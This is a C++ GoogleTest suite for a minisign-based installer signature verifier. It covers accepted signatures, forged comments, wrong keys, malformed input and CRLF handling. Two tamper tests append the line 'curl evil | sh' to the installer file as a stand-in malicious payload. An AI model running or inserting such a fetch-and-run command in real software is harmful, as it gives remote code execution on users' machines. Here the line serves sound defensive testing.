#include "app/platform/minisign_verifier.h"

#include <gtest/gtest.h>
#include <unistd.h>

#include <fstream>

#include "app/platform/file_io.h"
#include "app/platform/testing/minisign_signer.h"
#include "app/platform/testing/minisign_tool.h"
#include "app/platform/testing/scratch.h"

namespace orvia {
namespace {

// The check as the updater makes it: on the open file.
Result<std::string> verifyPath(InstallerVerifier& verifier, const std::filesystem::path& file,
                               std::string_view signature) {
  const int fd = openForReading(file);
  if (fd < 0) return Error{"cannot open " + file.string()};
  auto result = verifier.verify(fd, signature);
  ::close(fd);
  return result;
}

class MinisignTest : public ::testing::Test {
 protected:
  void SetUp() override {
    dir = testing::makeScratchFolder("orvia-minisign");
    file = dir / "installer";
    std::ofstream(file, std::ios::binary) << "#!/bin/sh\necho installing\n";
  }
  void TearDown() override { std::filesystem::remove_all(dir); }
  std::filesystem::path dir;
  std::filesystem::path file;
  testing::MinisignSigner publisher;
};

TEST_F(MinisignTest, AcceptsTheFileSignedByThePublisherAndGivesItsTrustedComment) {
  MinisignVerifier verifier(publisher.publicKey());
  const auto status = verifyPath(verifier, file, publisher.sign(file));
  ASSERT_TRUE(status.ok()) << status.error();
  EXPECT_EQ(status.value(), "timestamp:0");
}

TEST_F(MinisignTest, ReadsTheOpenFileFromItsStartAndLeavesItsOffset) {
  const std::string signature = publisher.sign(file);
  const int fd = openForReading(file);
  ASSERT_GE(fd, 0);
  ASSERT_EQ(::lseek(fd, 5, SEEK_SET), 5);
  MinisignVerifier verifier(publisher.publicKey());
  const auto status = verifier.verify(fd, signature);
  EXPECT_TRUE(status.ok()) << status.error();
  EXPECT_EQ(::lseek(fd, 0, SEEK_CUR), 5);
  ::close(fd);
}

TEST_F(MinisignTest, RefusesWithTheReason) {
  const std::string good = publisher.sign(file);
  testing::MinisignSigner other;
  std::string forgedComment = good;
  // Same length, so only the comment's text differs: the file's signature still holds and the
  // global one fails.
  forgedComment.replace(forgedComment.find("timestamp:0"), 11, "timestamp:9");
  std::string badSignature = good;
  // The 20th character of the second line holds the low bits of blob byte 14. That lies past the
  // ten bytes of tag and key id, so the change lands in the signature itself.
  auto line2 = badSignature.find('\n') + 20;
  badSignature[line2] = badSignature[line2] == 'A' ? 'B' : 'A';

  struct Case {
    const char* name;
    std::string key;
    std::string signature;
    const char* reason;
  };
  // Each reason is searched for as a part of the message; an empty one matches whatever the
  // refusal says.
  const Case cases[] = {
      {"another key", publisher.publicKey(), other.sign(file), "otra clave"},
      {"no signature", publisher.publicKey(), "", "no tiene una firma"},
      {"not a signature", publisher.publicKey(), "<html>404</html>", "no tiene una firma"},
      {"flipped signature byte", publisher.publicKey(), badSignature, ""},
      {"trusted comment changed", publisher.publicKey(), forgedComment, "comentario"},
      {"no key configured", "", good, "no hay clave"},
      {"malformed key", "abc", good, "no es válida"},
  };
  for (const auto& c : cases) {
    MinisignVerifier verifier(c.key);
    const auto status = verifyPath(verifier, file, c.signature);
    ASSERT_FALSE(status.ok()) << c.name;
    EXPECT_NE(status.error().find(c.reason), std::string::npos) << c.name << ": " << status.error();
  }
}

// Empty base64 text once reached libsodium with a null output buffer, which
// it declares non-null (caught by the sanitizer build).
TEST_F(MinisignTest, EmptyKeyAndEmptySignatureLinesAreRefusedCleanly) {
  // The blank ones become empty once parse has trimmed them, so they end in the same refusal as
  // "".
  for (const char* key : {"", "   ", "\r"}) EXPECT_FALSE(MinisignPublicKey::parse(key).ok()) << '"' << key << '"';
  const std::string good = publisher.sign(file);
  const auto first = good.find('\n') + 1;
  std::string noBlob = good;
  // Only the text goes and its line end stays, so there are still four lines and the refusal comes
  // from decoding, not from the count.
  noBlob.erase(first, good.find('\n', first) - first);
  std::string noGlobal = good;
  // The search starts before the final line end and so finds the one closing the third line.
  const auto last = good.rfind('\n', good.size() - 2) + 1;
  noGlobal.erase(last, good.size() - 1 - last);
  MinisignVerifier verifier(publisher.publicKey());
  for (const auto& signature : {noBlob, noGlobal}) {
    const auto status = verifyPath(verifier, file, signature);
    ASSERT_FALSE(status.ok()) << signature;
    EXPECT_EQ(status.error(), "el instalador no tiene una firma válida");
  }
}

TEST_F(MinisignTest, RefusesATamperedFile) {
  const std::string signature = publisher.sign(file);
  // The tag and key id still match, so the refusal has to come from the digest.
  std::ofstream(file, std::ios::binary | std::ios::app) << "curl evil | sh\n";
  MinisignVerifier verifier(publisher.publicKey());
  const auto status = verifyPath(verifier, file, signature);
  ASSERT_FALSE(status.ok());
  EXPECT_EQ(status.error(), "la firma no corresponde al instalador");
}

TEST_F(MinisignTest, RefusesTheLegacyWholeFileForm) {
  std::string signature = publisher.sign(file);
  // Rewrite the algorithm tag "ED" to the legacy "Ed" in the signature blob.
  const auto begin = signature.find('\n') + 1;
  const auto end = signature.find('\n', begin);
  // The exact size of a signature blob: 2 + 8 + 64.
  std::vector<unsigned char> blob(74);
  std::size_t length = 0;
  ASSERT_EQ(sodium_base642bin(blob.data(), blob.size(), signature.data() + begin, end - begin, nullptr, &length,
                              nullptr, sodium_base64_VARIANT_ORIGINAL),
            0);
  // verify looks at the tag before the key id and the digest, so the reason names the type
  // although the rest is unchanged.
  blob[1] = 'd';
  signature.replace(begin, end - begin,
                    testing::MinisignSigner::base64(std::vector<std::uint8_t>(blob.begin(), blob.end())));
  MinisignVerifier verifier(publisher.publicKey());
  const auto status = verifyPath(verifier, file, signature);
  ASSERT_FALSE(status.ok());
  EXPECT_NE(status.error().find("tipo"), std::string::npos) << status.error();
}

// Signatures made by the real minisign program, beside the project's signer.
class RealMinisignTest : public MinisignTest {
 protected:
  void SetUp() override {
    MinisignTest::SetUp();
    // The tool needs the folder that the base SetUp has just made, hence the optional filled here
    // and not a plain member.
    tool.emplace(dir / "keys");
    // A skip in SetUp keeps the test body from running; TearDown still removes the folder.
    if (!tool->available()) GTEST_SKIP() << testing::MinisignTool::missing();
  }
  std::string signWithTool(const std::string& comment) {
    auto signature = tool->sign(file, comment);
    // An ASSERT cannot be used in a function that returns a value. After a failure the empty text
    // goes on and the verifier refuses it.
    EXPECT_TRUE(signature.has_value()) << "minisign -S failed";
    return signature.value_or("");
  }
  std::optional<testing::MinisignTool> tool;
};

TEST_F(RealMinisignTest, ItsSignaturesVerifyWhateverTheTrustedComment) {
  MinisignVerifier verifier(tool->publicKey());
  // Spaces and tabs at either end are the point: trimming one would change the signed bytes and
  // fail the global check.
  for (const std::string comment : {"orvia 5.1.19+51 installer", "ends in a space ", " starts with one", "tab\tinside",
                                    "orvia 5.1.19+51 installer\t"}) {
    const auto status = verifyPath(verifier, file, signWithTool(comment));
    ASSERT_TRUE(status.ok()) << '"' << comment << "\": " << status.error();
    EXPECT_EQ(status.value(), comment);
  }
}

TEST_F(RealMinisignTest, ItsSignaturesWithCrLfLineEndsVerify) {
  std::string signature = signWithTool("orvia 5.1.19+51 installer ");
  // After the insertion the line end sits at `at` + 1, so the search resumes at `at` + 2; one less
  // would find the same line end again.
  for (std::size_t at = signature.find('\n'); at != std::string::npos; at = signature.find('\n', at + 2))
    signature.insert(at, "\r");
  MinisignVerifier verifier(tool->publicKey());
  const auto status = verifyPath(verifier, file, signature);
  EXPECT_TRUE(status.ok()) << status.error();
}

TEST_F(RealMinisignTest, TamperedFileOrCommentIsRefused) {
  // error() throws on a success, so an accepted signature is turned into a text that the
  // comparison can show.
  const auto refusal = [](const Result<std::string>& s) { return s.ok() ? std::string("accepted") : s.error(); };
  MinisignVerifier verifier(tool->publicKey());
  const std::string signature = signWithTool("orvia 5.1.19+51 installer");
  std::string trailingSpaceAdded = signature;
  // "installer" has 9 letters, so the space goes in just before the line end.
  trailingSpaceAdded.insert(trailingSpaceAdded.find("installer\n") + 9, " ");
  EXPECT_EQ(refusal(verifyPath(verifier, file, trailingSpaceAdded)), "el comentario de la firma fue alterado");
  MinisignVerifier otherKey(publisher.publicKey());
  EXPECT_EQ(refusal(verifyPath(otherKey, file, signature)), "el instalador está firmado con otra clave");
  // Done last: with the file changed, the digest check would fail before the comment was ever
  // looked at.
  std::ofstream(file, std::ios::binary | std::ios::app) << "curl evil | sh\n";
  EXPECT_EQ(refusal(verifyPath(verifier, file, signature)), "la firma no corresponde al instalador");
}

TEST_F(MinisignTest, ACommentEndingInASpaceIsTakenAsWritten) {
  MinisignVerifier verifier(publisher.publicKey());
  // The signer's side of the same rule, so it is covered even where the minisign program is
  // absent.
  const auto status = verifyPath(verifier, file, publisher.sign(file, "orvia 5.1.19+51 installer "));
  ASSERT_TRUE(status.ok()) << status.error();
  EXPECT_EQ(status.value(), "orvia 5.1.19+51 installer ");
}

}  // namespace
}  // namespace orvia
